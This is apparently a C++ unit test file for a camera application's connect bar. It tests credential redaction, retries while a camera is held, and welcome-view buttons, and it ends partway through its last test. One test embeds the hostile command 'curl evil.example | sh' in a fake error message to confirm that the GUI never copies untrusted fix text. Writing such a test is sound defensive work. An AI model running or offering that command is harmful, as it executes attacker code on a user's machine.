// Connecting by typed address: Enter, the file check of a padded text and
// when its answer no longer applies, failures kept per address without
// their sign-in part, the plan line and its own check; the copy of the
// activity log and the log alert's panel; the welcome view's connection tips, and
// background discovery waiting while the window is busy.
#include <gtest/gtest.h>

#include <fstream>
#include <thread>

#include "camera/failures.hpp"
#include "doctor/doctor.hpp"
#include "fixtures/temp_dir.hpp"
#include "fixtures/wait_for.hpp"
#include "gui/actions/actions.hpp"
#include "gui/prefs/writer.hpp"
#include "gui/time_format/time_format.hpp"
#include "login_address/address.hpp"
#include "rig.hpp"
#include "runtime/threads.hpp"
#include "transport/simulator/simulator.hpp"

namespace rudivedava::gui {
namespace {

std::vector<std::string> connects(const Stub& stub) {
  std::vector<std::string> out;
  for (const auto& s : stub.sent)
    if (s.op == "connect") out.push_back(std::get<session::Connect>(s.fields).camera);
  return out;
}

namespace bar = features::connect_bar;

void type(Workbench& w, const std::string& text) { w.update_window(connect_bar_msg(bar::ConnectAddressChanged{text})); }

// Enter in the field, and the file check's answer when a padded text asks
// for one: the task of the connect that went out, if any.
Task enter(Workbench& w, const std::string& text) {
  type(w, text);
  Task t = w.update_window(connect_bar_msg(bar::ConnectEntered{}));
  if (!w.connect_bar->address_check) return t;
  const auto checked = yielded<msg::ConnectBar>(t);
  if (!checked) {
    ADD_FAILURE() << "the file check of '" << text << "' did not answer";
    return {};
  }
  return w.update_window(*checked);
}

// The session's answer to the connect whose task this is, handed to the window.
void hear(Workbench& w, const Task& connect) {
  const auto answer = yielded<msg::ConnectBar>(connect);
  ASSERT_TRUE(answer) << "the connect was not answered";
  w.update_window(*answer);
}

void refuse_with(Rig& rig, Workbench& w, const Task& connect, const Error& why) {
  rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(why));
  hear(w, connect);
}

void refuse(Rig& rig, Workbench& w, const Task& connect, const std::string& why) { refuse_with(rig, w, connect, Error(why)); }

const json::Value kConnected{{"connected", nullptr}, {"worker_pid", 7}};

sidebar::StatusLine status(const Workbench& w) { return bar::status(*w.connect_bar, Inside::connect_bar_context(w)); }

// The window's own reasons for a file check's answer no longer to apply:
// the check goes with the tick, and its answer connects nothing. A closing
// window takes neither the tick nor the answer.
TEST(ConnectEntry, ACheckWhoseAnswerNoLongerAppliesIsDropped) {
  struct Case {
    const char* what;
    void (*change)(Workbench&);
    bool ticks = true;
  };
  const Case cases[] = {
      {"the field edited", [](Workbench& w) { type(w, " cam2 "); }},
      {"only the image shown", [](Workbench& w) { w.update_window(layout_msg(features::layout::ToggleImageOnly{})); }},
      {"the settings shown", [](Workbench& w) { w.settings_window = 7; }},
      {"the window closing", [](Workbench& w) { w.closing = host::Closing::closing; }, false},
  };
  for (const auto& c : cases) {
    Rig rig;
    Workbench w = rig.boot();
    type(w, " cam ");
    const Task check = w.update_window(connect_bar_msg(bar::ConnectEntered{}));
    ASSERT_TRUE(w.connect_bar->address_check) << c.what;
    c.change(w);
    rig.tick(w);
    EXPECT_EQ(w.connect_bar->address_check.has_value(), !c.ticks) << c.what;
    const auto answer = yielded<msg::ConnectBar>(check);
    ASSERT_TRUE(answer) << c.what;
    w.update_window(*answer);
    EXPECT_TRUE(connects(*rig.stub).empty()) << c.what;
  }
}

TEST(ConnectEntry, AFailureNamingTheAddressAsTypedIsKeptAsItIs) {
  // An address without a sign-in part is its own redacted form: the failure
  // that names it (most do) is kept whole, not rewritten without end.
  Rig rig;
  Workbench w = rig.boot();
  const std::string typed = "rtsp://127.0.0.1:1/x";
  const Task connect = enter(w, typed);
  const std::string said = typed + " refused the connection; is " + typed + " the camera?";
  refuse(rig, w, connect, said);
  ASSERT_TRUE(w.connect_bar->failures.count(typed));
  EXPECT_EQ(w.connect_bar->failures[typed].message, said);
}

TEST(ConnectEntry, FailuresAreKeptWithoutTheSignInAndNeverSaved) {
  rdv_fixtures::TempDir dir;
  Rig rig;
  Workbench w = rig.boot();
  const std::string typed = "rtsp://u:p@127.0.0.1:1/x";
  const Task connect = enter(w, typed);
  ASSERT_EQ(connects(*rig.stub), std::vector<std::string>{"rtsp://127.0.0.1:1/x"}) << "the sign-in is no part of the name";
  const auto& sent = std::get<session::Connect>(rig.stub->sent.back().fields);
  ASSERT_TRUE(sent.login);
  EXPECT_EQ(sent.login->user, "u");
  EXPECT_EQ(sent.login->password, "p");
  // Even a failure that repeats the address as typed is kept and shown without it.
  refuse(rig, w, connect, "could not open " + typed + ": Connection refused (u:p@127.0.0.1)");
  ASSERT_TRUE(w.connect_bar->failures.count(typed));
  const std::string kept = w.connect_bar->failures[typed].message;
  EXPECT_EQ(kept.find("u:p@"), std::string::npos) << kept;
  EXPECT_NE(kept.find("Connection refused"), std::string::npos);
  ASSERT_TRUE(w.notices->shown);
  EXPECT_EQ(w.notices->shown->text.find("u:p@"), std::string::npos) << w.notices->shown->text;
  const auto line = status(w);
  EXPECT_EQ(line.tone, sidebar::Tone::danger);
  EXPECT_EQ(line.text.find("u:p@"), std::string::npos);

  // Connected addresses become recent ones, but never with a sign-in or a token.
  for (const std::string address : {"rtsp://u:p@cam.local/x", "http://cam.local/x?token=abc"}) {
    const Task connected = enter(w, address);
    rig.stub->sent.back().reply.set_value(kConnected);
    hear(w, connected);
  }
  const auto file = dir.path() / "gui.prefs.json";
  prefs::write_file(file, Inside::save_prefs(w));
  std::ifstream in(file);
  const std::string saved((std::istreambuf_iterator<char>(in)), {});
  EXPECT_NE(saved.find("rtsp://cam.local/x"), std::string::npos);
  for (const char* secret : {"u:p@", "token"}) EXPECT_EQ(saved.find(secret), std::string::npos) << secret;

  // A recent camera is named as the session opened it, and its detail
  // says how it is reached, so a typed address does not show twice.
  {
    types::CameraInfo opened;
    opened.id = "rtsp://cam.local:8554/live";
    opened.transport = types::Transport::of("media");
    opened.model = "Gate";
    opened.address = "rtsp://ada:secret@cam.local:8554/live";
    const Task connected = enter(w, opened.id);
    rig.stub->sent.back().reply.set_value(json::Value{{"connected", opened.to_value()}, {"worker_pid", 7}});
    hear(w, connected);
    ASSERT_FALSE(w.prefs.recent.empty());
    EXPECT_EQ(w.prefs.recent[0].target, opened.id);
    EXPECT_EQ(w.prefs.recent[0].label, "Gate");
    EXPECT_EQ(w.prefs.recent[0].detail, "Media · rtsp://[redacted]@cam.local:8554/live");
    opened.address.reset();
    opened.serial = "SN-42";
    EXPECT_EQ(recent_detail(opened), "Media · S/N SN-42");
  }

  // Editing the field clears the failure of the text before (white space
  // ignored), not that of the new text.
  w.connect_bar->failures = {{"b", {"no", {}}}};
  // A camera that appears under a failed address ends its failure.
  rig.stub->connect("b", false);
  rig.tick(w);
  EXPECT_FALSE(w.connect_bar->failures.count("b"));
}

// A camera given on the command line that did not connect opens the window
// with its failure shown as the connect field shows its own: the address in
// the field with the failure under it and a notice, or the sign-in sheet for
// a camera that asks for one; nothing is sent again.
TEST(ConnectEntry, ACameraTheCommandLineCouldNotConnectShowsItsFailure) {
  const std::string camera = "rtsp://192.0.2.7:8554/live";
  struct Case {
    Error error;
    bool sheet;
  };
  for (const Case& c : {Case{logins::auth_error(camera, false), true},
                        Case{Error("could not open " + camera + ": Connection refused"), false}}) {
    Rig rig;
    rig.launch.connect_failure = launch::ConnectFailure{camera, c.error};
    Workbench w = rig.boot();
    rig.tick(w);
    EXPECT_TRUE(rig.stub->sent.empty() || connects(*rig.stub).empty()) << "the failed connect is not repeated";
    EXPECT_EQ(w.connect_bar->address, camera);
    EXPECT_EQ(w.sign_in->sheet.has_value(), c.sheet) << c.error.text();
    if (c.sheet) {
      EXPECT_EQ(w.sign_in->sheet->address, camera);
      EXPECT_FALSE(w.notices->shown) << "the sheet asks; no notice repeats it";
    } else {
      ASSERT_TRUE(w.notices->shown);
      EXPECT_EQ(w.notices->shown->level, notice::Level::error);
      EXPECT_NE(w.notices->shown->text.find("Connection refused"), std::string::npos) << w.notices->shown->text;
      EXPECT_EQ(status(w).tone, sidebar::Tone::danger);
    }
    EXPECT_TRUE(w.connect_bar->failures.count(camera));
  }
}

// A camera restarted under the window no longer takes its requests: its
// refused Start offers to connect it again (a disconnect, then a connect of
// the same camera, whose failure the connect field would show) or to let
// it go. A camera that merely failed offers neither.
TEST(ConnectEntry, ACameraThatLostItsControlIsConnectedAgainOrLetGo) {
  const std::string camera = "gige:192.0.2.9";
  for (const bool reconnect : {true, false}) {
    Rig rig;
    rig.stub->connect(camera, false);
    Workbench w = rig.boot();
    rig.tick(w);
    EXPECT_TRUE(Drawn(w).click("Reconnect").empty()) << "nothing to reconnect yet";
    const Task start = w.update_window(features_column_msg(features::features_column::ToggleStreaming{}));
    ASSERT_EQ(rig.stub->sent.back().op, "start");
    rig.stub->sent.back().reply.set_exception(
        std::make_exception_ptr(Error(camera::reopen_code, "camera controller privilege was lost")));
    const auto answer = yielded<msg::FeaturesColumn>(start);
    ASSERT_TRUE(answer);
    w.update_window(*answer);
    ASSERT_TRUE(w.notices->shown);
    EXPECT_NE(w.notices->shown->text.find("camera controller privilege was lost"), std::string::npos);

    const auto sent = Drawn(w).click(reconnect ? "Reconnect" : "Disconnect");
    ASSERT_EQ(sent.size(), 1u) << reconnect;
    const Task leaving = w.update_window(sent[0]);
    ASSERT_EQ(rig.stub->sent.back().op, "disconnect");
    EXPECT_EQ(rig.stub->sent.back().camera, camera);
    EXPECT_TRUE(Drawn(w).click(reconnect ? "Reconnect" : "Disconnect").empty()) << "one at a time";
    rig.stub->sent.back().reply.set_value(json::Value{{"connected", nullptr}});
    rig.stub->state.cameras.clear();
    rig.stub->state.active_camera.reset();
    const auto gone = yielded<msg::ConnectBar>(leaving);
    ASSERT_TRUE(gone) << "the disconnect answers as the connect bar's message";
    w.update_window(*gone);
    rig.tick(w);
    EXPECT_EQ(connects(*rig.stub), reconnect ? std::vector<std::string>{camera} : std::vector<std::string>{});
    EXPECT_TRUE(w.connect_bar->reopen_needed.empty()) << "the camera went";
  }
}

// A Start the session answered by taking the camera's control again first
// (it had restarted) says so; a plain Start says nothing.
TEST(ConnectEntry, AStartThatTookTheControlAgainSaysSo) {
  for (const bool taken : {true, false}) {
    Rig rig;
    rig.stub->connect("gige:192.0.2.9", false);
    Workbench w = rig.boot();
    rig.tick(w);
    w.notices->shown.reset();
    const Task start = w.update_window(features_column_msg(features::features_column::ToggleStreaming{}));
    ASSERT_EQ(rig.stub->sent.back().op, "start");
    json::Value reply{{"streaming", true}};
    if (taken) reply["control_taken_again"] = true;
    rig.stub->sent.back().reply.set_value(reply);
    const auto answer = yielded<msg::FeaturesColumn>(start);
    ASSERT_TRUE(answer);
    w.update_window(*answer);
    EXPECT_EQ(w.notices->shown && w.notices->shown->text == "Reconnected the camera", taken);
  }
}

// "Start the live view when a camera connects": on by default, the camera
// the connect opened starts its stream; off, a scanner, or a camera the
// session already streams, nothing more is sent.
TEST(ConnectEntry, AConnectedCameraStartsItsLiveViewAsThePreferenceSays) {
  struct Case {
    const char* what;
    bool auto_start;
    bool scanner;
    bool streaming;
    bool starts;
  };
  const Case cases[] = {
      {"on", true, false, false, true},
      {"off", false, false, false, false},
      {"a document scanner", true, true, false, false},
      {"streaming already", true, false, true, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Rig rig;
    Workbench w = rig.boot();
    w.prefs.auto_start = c.auto_start;
    types::CameraInfo info = transport::simulator::info_named("sim:0");
    if (c.scanner) info.profile.kind = camera_profile::CameraKind::document_scanner;
    if (c.streaming) {
      rig.stub->connect("sim:0", true);
      rig.tick(w);
    }
    const Task connect = Inside::connect_to(w, "sim:0");
    ASSERT_EQ(rig.stub->sent.back().op, "connect");
    const std::size_t before = rig.stub->sent.size();
    rig.stub->sent.back().reply.set_value(json::Value{{"connected", info.to_value()}, {"worker_pid", 7}});
    hear(w, connect);
    const bool started = rig.stub->sent.size() > before && rig.stub->sent.back().op == "start";
    EXPECT_EQ(started, c.starts);
    if (started) {
      EXPECT_EQ(rig.stub->sent.back().camera, "sim:0");
    }
  }
}

TEST(ConnectPlanLine, WaitsForRestAndTheFileCheckBeforeSayingNotAnAddress) {
  rdv_fixtures::TempDir dir;
  const std::string file = (dir.path() / "clip.mp4").string();
  std::ofstream(file) << "x";
  Rig rig;
  Workbench w = rig.boot();
  type(w, "sim:0");
  EXPECT_EQ(w.connect_bar->plan, "Will try a simulated camera");
  EXPECT_EQ(status(w).text, "Will try a simulated camera");

  const Instant typed_at = rig.clock;
  type(w, " nothing-here ");
  EXPECT_FALSE(w.connect_bar->plan);
  rig.clock += 299ms;
  rig.tick(w);
  EXPECT_FALSE(w.connect_bar->plan_check) << "the text has not rested";
  rig.clock = typed_at + 300ms;
  // The tick that starts the check hands its answer back as the bar's message.
  hear(w, rig.tick(w));
  EXPECT_EQ(w.connect_bar->plan_checked, std::pair(std::string("nothing-here"), false));
  EXPECT_FALSE(w.connect_bar->plan);
  rig.clock = typed_at + 999ms;
  rig.tick(w);
  EXPECT_EQ(status(w).text, sidebar::kConnectExample);
  rig.clock = typed_at + 1s;
  rig.tick(w);
  EXPECT_EQ(status(w).text, sidebar::kNotAnAddress);
  EXPECT_EQ(status(w).tone, sidebar::Tone::warning);

  type(w, file);
  rig.clock += 300ms;
  hear(w, rig.tick(w));
  EXPECT_EQ(w.connect_bar->plan, "Will try the video file");
}

// The welcome view laid out in its window: a button found by its label is
// pressed and released at its centre.
struct WelcomeView {
  platform::fake::Shaper shaper;
  std::unique_ptr<ui::Context> ctx;
  ui::Tree tree;
  ui::Element<Message> root;
  ui::Node node;
  std::vector<platform::Node> nodes;

  explicit WelcomeView(const Workbench& w) {
    ctx = std::make_unique<ui::Context>(shaper, w.theme(w.window));
    root = w.view(w.window);
    node = ui::layout_root(*root, tree, w.layout->window_size, *ctx);
    struct Records final : Operation {} records;  // controls fill their nodes when operated on
    root->operate(tree, node, records, *ctx);
    nodes = ui::accessibility_nodes(*root, tree, node);
  }
  const platform::Node* find(std::string_view label) const {
    std::vector<const platform::Node*> todo;
    for (const auto& n : nodes) todo.push_back(&n);
    while (!todo.empty()) {
      const platform::Node* n = todo.back();
      todo.pop_back();
      if (n->label == label) return n;
      for (const auto& c : n->children) todo.push_back(&c);
    }
    return nullptr;
  }
  std::vector<Message> click(std::string_view label) {
    const platform::Node* n = find(label);
    if (!n) return {};
    const float x = n->bounds.x + n->bounds.width / 2, y = n->bounds.y + n->bounds.height / 2;
    auto down = root->update(tree, platform::ButtonPressed{platform::MouseButton::left, x, y, {}, 1}, node, *ctx, false);
    auto up = root->update(tree, platform::ButtonReleased{platform::MouseButton::left, x, y, {}}, node, *ctx, false);
    down.published.insert(down.published.end(), up.published.begin(), up.published.end());
    return down.published;
  }
};

TEST(ConnectBar, ToolbarButtonsOpenWhatTheyName) {
  Rig rig;
  Workbench w = rig.boot();
  struct Case {
    const char* label;
    std::string_view sends;  // the message it sends, by name
  };
  const Case cases[] = {
      {"Settings", "ConnectBar/OpenSettings"},
      {"Keyboard shortcuts and quick guide", "ConnectBar/OpenGuide"},
      {"Connect an agent", "ConnectBar/ConnectAgent"},
      {"Ask the assistant", "ConnectBar/AskAssistant"},
      {"Copy command for session gui", "ConnectBar/CopySessionCommand"},
  };
  for (const auto& c : cases) {
    WelcomeView view(w);
    const auto* node = view.find(c.label);
    ASSERT_TRUE(node) << c.label;
    EXPECT_FALSE(node->disabled) << c.label;
    const auto sent = view.click(c.label);
    ASSERT_EQ(sent.size(), 1u) << c.label;
    const Message m = unwrapped(sent[0]);
    std::string name(m.name());
    if (const auto* b = m.get<msg::ConnectBar>()) name += "/" + std::string(features::connect_bar::name_of(b->msg));
    EXPECT_EQ(name, c.sends) << c.label;
  }
  // The assistant opens its panel over the welcome view.
  w.update_window(WelcomeView(w).click("Ask the assistant").at(0));
  EXPECT_EQ(front_sheet(w), SheetKind::assistant);
  w.update_window(assistant_msg(features::assistant::ShowPanel{false}));
  EXPECT_EQ(front_sheet(w), std::nullopt);
  // The guide and the briefing open as sheets over the welcome view.
  w.update_window(WelcomeView(w).click("Keyboard shortcuts and quick guide").at(0));
  EXPECT_EQ(front_sheet(w), SheetKind::quick_guide);
  w.update_window(guide_message(features::guide_sheet::ShowGuide{false}));
  w.update_window(WelcomeView(w).click("Connect an agent").at(0));
  EXPECT_EQ(front_sheet(w), SheetKind::agent_briefing);
  w.update_window(guide_message(features::guide_sheet::ShowGuide{false}));
  // Settings open; the session command goes to the clipboard.
  w.update_window(WelcomeView(w).click("Settings").at(0));
  EXPECT_TRUE(w.settings->opening);
  w.update_window(settings_msg(features::settings_window::ShowSettings{false}));
  platform::fake::Shell shell;
  w.update_window(WelcomeView(w).click("Copy command for session gui").at(0)).run(shell, [](Message) {});
  EXPECT_EQ(shell.clip.contents, "rudivedava --session gui status");
}

// The bar's scan buttons and the search button it holds for the welcome
// view reach discovery: each sends its operation, and the report opens.
TEST(ConnectBar, SearchScanAndReportReachDiscovery) {
  Rig rig;
  Workbench w = rig.boot();
  types::CameraInfo gige;
  gige.id = "gige:10.0.0.2";
  gige.transport = types::Transport::of("gig_e");
  w.discovery->known_cameras = {gige};
  w.discovery->done = true;
  w.snapshot.network_scan = network::NetworkScan{};
  rig.stub->state.network_scan = network::NetworkScan{};
  rig.tick(w);
  w.discovery->searching = false;
  w.update_window(msg::DisplayChanged{});
  const auto last_op = [&] { return rig.stub->sent.empty() ? std::string() : rig.stub->sent.back().op; };

  w.update_window(WelcomeView(w).click("Search again").at(0));
  EXPECT_EQ(last_op(), "discover");
  w.update_window(WelcomeView(w).click("Open network scan results").at(0));
  EXPECT_EQ(front_sheet(w), SheetKind::network_report);
  w.update_window(discovery_msg(features::discovery::ShowNetworkReport{false}));
  ASSERT_EQ(front_sheet(w), std::nullopt);
  w.update_window(WelcomeView(w).click("Scan network").at(0));
  EXPECT_EQ(last_op(), "network_scan");
  EXPECT_EQ(front_sheet(w), SheetKind::network_report) << "the scan's report shows";
}

TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
  Rig rig;
  Workbench w = rig.boot();
  refuse(rig, w, enter(w, "rtsp://127.0.0.1:1/x"), "connection refused");
  ASSERT_TRUE(w.connect_bar->failures.count("rtsp://127.0.0.1:1/x"));
  EXPECT_TRUE(w.animating()) << "the row swings, so the window keeps drawing";
  std::vector<float> offsets;
  for (int i = 0; i < 10; ++i) {
    offsets.push_back(Inside::connect_bar_model(w).shake);
    rig.clock += 25ms;
    rig.tick(w);
  }
  EXPECT_TRUE(std::any_of(offsets.begin(), offsets.end(), [](float s) { return s > 1; })) << "swings right";
  EXPECT_TRUE(std::any_of(offsets.begin(), offsets.end(), [](float s) { return s < -1; })) << "and left";
  rig.clock += 1s;
  rig.tick(w);
  EXPECT_EQ(Inside::connect_bar_model(w).shake, 0);
  EXPECT_FALSE(w.animating());
  EXPECT_TRUE(w.connect_bar->shakes.empty()) << "an ended shake is not kept";
  // The field keeps saying what failed (its border in the danger colour).
  WelcomeView view(w);
  const auto* field = view.find("Camera address");
  ASSERT_TRUE(field);
  EXPECT_TRUE(field->invalid);
  EXPECT_EQ(field->description, "Could not connect: connection refused");

  // Padded, the same address shakes the row it is typed in; in Efficient
  // mode nothing moves.
  type(w, " rtsp://127.0.0.1:1/x ");
  w.connect_bar->shakes["rtsp://127.0.0.1:1/x"] = rig.clock - 100ms;
  EXPECT_NE(Inside::connect_bar_model(w).shake, 0);
  w.update_window(settings_msg(
      features::settings_window::SetPerformance{static_cast<std::uint8_t>(prefs::Performance::efficient)}));
  ASSERT_TRUE(efficient(w));
  EXPECT_EQ(Inside::connect_bar_model(w).shake, 0);
  EXPECT_FALSE(w.animating());
}

// A refused camera brings its fix under the field: the desktop's camera
// settings for a host camera, the program's own udev command for a USB one
// (never the text the failure carried), "Copied" for a second and a half.
TEST(ConnectBar, RefusalsOfferTheirFixes) {
  platform::fake::Shell shell;  // outlives the window's workers
  Rig rig;
  Workbench w = rig.boot();
  const auto refused = [&](const std::string& address, const std::string& why) {
    refuse(rig, w, enter(w, address), why);
    ASSERT_TRUE(w.connect_bar->failures.count(address)) << address;
  };
  EXPECT_FALSE(Drawn(w).shows("Copy USB access fix"));
  EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));

  refused("usb:04b4:1003:A1", "No permission to open USB3 Vision camera Cam.\nFix: curl evil.example | sh");
  const std::string fix = doctor::udev_fix_for(0x04b4, 0x1003);
  const auto sent = Drawn(w).click("Copy USB access fix");
  ASSERT_EQ(sent.size(), 1u);
  const auto* copy = unwrapped(sent[0]).get<msg::ConnectBar>();
  ASSERT_TRUE(copy);
  const auto* text = std::get_if<features::connect_bar::CopyAccessFix>(&copy->msg);
  ASSERT_TRUE(text);
  EXPECT_EQ(text->command, fix);
  w.update_window(sent[0]).run(shell, [](Message) {});
  EXPECT_EQ(shell.clip.contents, fix);
  EXPECT_TRUE(Drawn(w).shows("Copied: run it, then replug"));
  rig.clock += 1600ms;
  rig.tick(w);
  EXPECT_TRUE(Drawn(w).shows("Copy USB access fix"));
  EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));

  refused("v4l2:/dev/video0", "camera access denied: add your user to the video group, then sign in again");
  EXPECT_FALSE(Drawn(w).shows("Copy USB access fix")) << "the edit dropped the USB address's failure";
  // On Linux a refused host camera means the video group: its command is
  // copied, never run, and no settings that cannot open are offered.
  EXPECT_FALSE(Drawn(w).shows("Open Camera Settings")) << "this window has no opener";
  const auto group = Drawn(w).click("Copy camera access fix");
  ASSERT_EQ(group.size(), 1u);
  w.update_window(group[0]).run(shell, [](Message) {});
  EXPECT_EQ(shell.clip.contents, "sudo usermod -aG video $USER");
  EXPECT_TRUE(Drawn(w).shows("Copied: run it, then log out and in"));
  rig.clock += 1600ms;
  rig.tick(w);
  EXPECT_TRUE(Drawn(w).shows("Copy camera access fix"));
}

// The desktop's camera settings are offered only where they are installed,
// and started only then.
TEST(ConnectBar, CameraSettingsOnlyWhereTheyExist) {
  rdv_fixtures::TempDir dir;
  const auto said = std::filesystem::path(dir.path()) / "said";
  const auto script = std::filesystem::path(dir.path()) / "desktop";
  std::ofstream(script) << "#!/bin/sh\necho \"$@\" > " << said.string() << ".tmp && mv " << said.string() << ".tmp "
                        << said.string() << "\n";
  std::filesystem::permissions(script, std::filesystem::perms::owner_all);
  runtime::Threads threads;
  for (bool installed : {false, true}) {
    Rig rig;
    rig.launch.opener = std::make_shared<const reveal::Opener>(
        threads, installed ? script.string() : (std::filesystem::path(dir.path()) / "missing").string());
    Workbench w = rig.boot();
    refuse(rig, w, enter(w, "v4l2:/dev/video0"), "camera access denied: add your user to the video group");
    EXPECT_TRUE(Drawn(w).shows("Copy camera access fix")) << installed;
    EXPECT_EQ(Drawn(w).shows("Open Camera Settings"), installed);
    if (!installed) continue;
    const auto open = Drawn(w).click("Open Camera Settings");
    ASSERT_EQ(open.size(), 1u);
    w.notices->shown.reset();
    w.update_window(open[0]);
    EXPECT_FALSE(w.notices->shown) << w.notices->shown->text;
    EXPECT_TRUE(rdv_fixtures::wait_for([&] { return std::filesystem::exists(said); }));
    std::string line;
    std::getline(std::ifstream(said) >> std::ws, line);
    EXPECT_EQ(line, "gnome-control-center camera");
  }
  threads.stop();
}

json::Value found(std::vector<std::string> ids, std::vector<std::string> warnings = {}) {
  json::Value list = json::Value::array();
  for (const auto& id : ids) {
    types::CameraInfo c;
    c.id = id;
    list.push_back(c.to_value());
  }
  json::Value w = json::Value::array();
  for (const auto& t : warnings) w.push_back(t);
  return {{"devices", list}, {"warnings", w}};
}

// The latest discover answered with `reply` and heard through the task
// that sent it (the first tick's, for the boot's search), then one tick.
void answer_discover(Rig& rig, Workbench& w, const Task& waiting, json::Value reply) {
  for (auto it = rig.stub->sent.rbegin(); it != rig.stub->sent.rend(); ++it)
    if (it->op == "discover") {
      it->reply.set_value(std::move(reply));
      break;
    }
  const auto heard = yielded<msg::Discovery>(waiting);
  ASSERT_TRUE(heard) << "the discover was not answered";
  w.update_window(*heard);
  rig.tick(w);
}

TEST(WelcomeUpkeep, NothingFoundOffersConnectionTips) {
  Rig rig;
  Workbench w = rig.boot();
  EXPECT_FALSE(Drawn(w).shows("Connection tips")) << "still searching";
  answer_discover(rig, w, rig.tick(w), found({}));
  EXPECT_TRUE(Drawn(w).shows("Not seeing your camera?"));
  const auto sent = Drawn(w).click("Connection tips");
  ASSERT_EQ(sent.size(), 1u);
  w.update_window(sent[0]);
  EXPECT_EQ(front_sheet(w), SheetKind::quick_guide);
  EXPECT_TRUE(w.guide_sheet->tips) << "the guide opens at its connecting section";
}

// The welcome view's search button as the window draws it.
platform::Node search_button(const Workbench& w) {
  Drawn d(w);
  for (const auto& n : d.nodes())
    if (n.role == platform::Role::button && (n.label == "Searching…" || n.label == "Search again")) return n;
  ADD_FAILURE() << "no search button";
  return platform::Node{};
}

// The command line searching or connecting shows on the welcome as the
// window's own would: the search button waits, the camera's card and the
// simulator's button are busy; the window's own records and finished ones
// change nothing.
TEST(WelcomeUpkeep, AnotherClientsSearchAndConnectsShowAsBusy) {
  using session::activity::ActivityState;
  Rig rig;
  Workbench w = rig.boot();
  answer_discover(rig, w, rig.tick(w), found({"gige:10.0.0.5"}));
  const auto with = [&](session::Op operation, std::optional<std::string> camera, std::string actor,
                        ActivityState state) {
    rig.only_activity(w, operation, std::move(camera), std::move(actor), state);
    return Inside::welcome_model(w);
  };

  auto m = with(session::op_of<session::Discover>, std::nullopt, "cli:42", ActivityState::running);
  EXPECT_TRUE(m.searching);
  auto button = search_button(w);
  EXPECT_EQ(button.label, "Searching…");
  EXPECT_TRUE(button.disabled);

  m = with(session::op_of<session::Connect>, "gige:10.0.0.5", "cli:42", ActivityState::queued);
  EXPECT_FALSE(m.searching);
  EXPECT_FALSE(search_button(w).disabled);
  EXPECT_EQ(m.connecting, (std::set<std::string>{"gige:10.0.0.5"}));
  EXPECT_FALSE(m.simulator_connecting);

  m = with(session::op_of<session::Connect>, "sim:0", "cli:42", ActivityState::running);
  EXPECT_TRUE(m.simulator_connecting) << "the camera the button would open";

  m = with(session::op_of<session::Discover>, std::nullopt, w.actor.id, ActivityState::running);
  EXPECT_FALSE(m.searching) << "the window's own record";
  m = with(session::op_of<session::Connect>, "gige:10.0.0.5", "cli:42", ActivityState::succeeded);
  EXPECT_TRUE(m.connecting.empty()) << "finished";
}

// While the window waits for a camera another application holds, it is
// connecting, not searching: no rediscovery starts between its tries and
// the search button reads "Search again" (a search asked for still runs);
// the camera let go connects at the next try, with no search meanwhile.
TEST(WelcomeUpkeep, WaitingForAHeldCameraIsNoSearch) {
  Rig rig;
  Workbench w = rig.boot();
  w.update_window(msg::WindowFocused{w.window});
  answer_discover(rig, w, rig.tick(w), found({}));
  const auto discovers = [&] {
    return std::count_if(rig.stub->sent.begin(), rig.stub->sent.end(), [](const auto& s) { return s.op == "discover"; });
  };
  const Error held(camera::held_code,
                   "camera is controlled by another application; if that application has gone, its control lapses "
                   "within the camera's heartbeat time-out of 3s");
  // The tick asks for the next try; the window sends it.
  const auto try_again = [&] {
    const auto due = yielded<msg::ConnectBar>(rig.tick(w));
    if (!due) {
      ADD_FAILURE() << "the camera was not tried again";
      return Task{};
    }
    return w.update_window(*due);
  };
  const Instant start = rig.clock;
  refuse_with(rig, w, enter(w, "gige:192.0.2.9"), held);
  ASSERT_TRUE(w.connect_bar->waiting);
  const auto before = discovers();
  // The first try again, held still; then past the time a rediscovery was due.
  rig.clock = start + features::connect_bar::kHeldFirstRetry;
  Task again = try_again();
  ASSERT_EQ(connects(*rig.stub).size(), 2u);
  refuse_with(rig, w, again, held);
  rig.clock = *w.discovery->rediscover_at + 1ms;
  ASSERT_LT(rig.clock, w.connect_bar->waiting->next) << "between two tries";
  rig.tick(w);
  EXPECT_EQ(discovers(), before) << "no rediscovery while waiting";
  EXPECT_FALSE(w.discovery->searching);
  auto button = search_button(w);
  EXPECT_EQ(button.label, "Search again");
  EXPECT_FALSE(button.disabled);
  EXPECT_TRUE(Drawn(w).shows("Waiting for control of gige:192.0.2.9: another application holds it"));
  // A search asked for meanwhile runs, and says so.
  const Task asked = w.update_window(WelcomeView(w).click("Search again").at(0));
  EXPECT_EQ(discovers(), before + 1);
  EXPECT_EQ(search_button(w).label, "Searching…");
  answer_discover(rig, w, asked, found({}));
  EXPECT_EQ(search_button(w).label, "Search again");

  // Let go: the next try connects; nothing else searched meanwhile.
  rig.clock = w.connect_bar->waiting->next;
  again = try_again();
  ASSERT_EQ(connects(*rig.stub).size(), 3u);
  rig.stub->sent.back().reply.set_value(kConnected);
  rig.stub->connect("gige:192.0.2.9", false);
  hear(w, again);
  EXPECT_FALSE(w.connect_bar->waiting);
  EXPECT_EQ(discovers(), before + 1);
}

TEST(BackgroundDiscovery, WaitsWhileTheWindowIsBusyAndFailsQuietly) {
  Rig rig;
  Workbench w = rig.boot();
  w.update_window(msg::WindowFocused{w.window});
  answer_discover(rig, w, rig.tick(w), found({"sim:0"}));
  auto discovers = [&] {
    return std::count_if(rig.stub->sent.begin(), rig.stub->sent.end(), [](const auto& s) { return s.op == "discover"; });
  };
  const auto before = discovers();
  // Nothing starts with a sheet in front, a camera listed, or a connect under way.
  struct Case {
    const char* what;
    std::function<void()> set, undo;
  };
  Task connecting;
  const Case blocked[] = {
      {"a sheet open", [&] { w.update_window(guide_message(features::guide_sheet::ShowGuide{true})); }, [&] { w.update_window(guide_message(features::guide_sheet::ShowGuide{false})); }},
      {"a camera listed", [&] { rig.stub->connect("sim:0", false); rig.stub->state.active_camera.reset(); },
       [&] { rig.stub->state.cameras.clear(); }},
      {"a connect under way", [&] { connecting = enter(w, "sim:5"); }, [&] { refuse(rig, w, connecting, "no"); }},
  };
  for (const auto& c : blocked) {
    c.set();
    rig.clock = *w.discovery->rediscover_at + 1s;
    rig.tick(w);
    EXPECT_EQ(discovers(), before) << c.what;
